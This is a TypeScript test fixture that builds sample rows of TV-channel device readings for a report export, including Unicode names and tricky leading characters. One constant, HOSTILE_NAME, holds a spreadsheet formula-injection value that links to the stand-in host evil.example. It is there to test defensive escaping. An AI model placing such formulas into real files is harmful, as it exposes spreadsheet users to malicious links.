// Rows for the report's tests: names as installers and the air give them,
// hostile ones among them, and every language's letters.
import type { ReportHeader, ReportRow } from './rows';

export const HOSTILE_NAME = '=HYPERLINK("http://evil.example/?q=1","📺 click")';

function row(i: number, name: string, more: Partial<ReportRow> = {}): ReportRow {
  return {
    name,
    address: `00:${String(i).padStart(2, '0')}`,
    serial: `ZT610000${String(i).padStart(2, '0')}`,
    firmware: '1.07',
    channel: 20 + i,
    frequency: 474000 + 8000 * (i - 1),
    bandwidth: '8 MHz',
    constellation: '64QAM',
    guardInterval: '1/8',
    codeRate: '3/4',
    lcn: i,
    serviceName: `DTV ${i}`,
    networkId: 8492,
    tsId: 2210 + i,
    serviceId: i,
    attenuator: 10,
    signal: -60 - i,
    readAt: new Date(2026, 0, 2, 15, 30, i).getTime(),
    ...more,
  };
}

export const ROWS: readonly ReportRow[] = [
  row(1, HOSTILE_NAME),
  row(2, 'Hall, "east" wing'),
  row(3, 'Σαλόνι Đurđevac čćšž', { serviceName: '+34 Ñandú', lcn: null, channel: null, frequency: 474500, signal: null }),
  row(4, '-Rack 04', { serviceName: '@Kino' }),
  row(5, 'Rack 05 📺', { firmware: '2.0' }),
];

export const HEADER: ReportHeader = {
  at: new Date(2026, 0, 2, 16, 5, 9).getTime(),
  appVersion: '1.3.2',
  site: 'Hotel Miramar',
  installer: 'Ana Pérez',
};

/** `n` plain rows "Rack 01" ... for reports of several pages. */
export function RackRows(n: number): ReportRow[] {
  return Array.from({ length: n }, (_, k) => row(k + 1, `Rack ${String(k + 1).padStart(2, '0')}`));
}
